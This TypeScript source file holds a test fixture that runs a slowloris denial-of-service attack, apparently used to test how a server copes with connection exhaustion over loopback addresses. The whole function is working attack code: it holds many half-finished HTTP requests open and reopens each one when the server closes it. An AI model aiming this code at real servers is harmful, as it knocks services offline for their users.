import { connect, type Socket } from "node:net";

/**
 * A slowloris attack as a fixture: half-open connections (headers never finished) to
 * `base`, `each` from every one of `addresses` (loopback has the whole 127/8, so
 * 127.0.1.x and 127.0.2.x are different networks), each one opened again `reopenMs` after
 * the server closes it. Stop ends it and closes what it holds.
 */
export function slowloris(
  base: string,
  addresses: readonly string[],
  each: number,
  reopenMs = 100,
): { stop(): void; held(): number } {
  const { hostname, port } = new URL(base);
  let running = true;
  const live = new Set<Socket>();
  const hold = (localAddress: string) => {
    if (!running) return;
    const s = connect({ host: hostname, port: Number(port), localAddress });
    s.on("error", () => undefined);
    s.once("connect", () => {
      live.add(s);
      s.write(`GET / HTTP/1.1\r\nHost: ${hostname}\r\n`);
    });
    s.once("close", () => {
      live.delete(s);
      setTimeout(() => hold(localAddress), reopenMs);
    });
  };
  for (const address of addresses) for (let i = 0; i < each; i++) hold(address);
  return {
    stop: () => {
      running = false;
      for (const s of live) s.destroy();
    },
    held: () => live.size,
  };
}
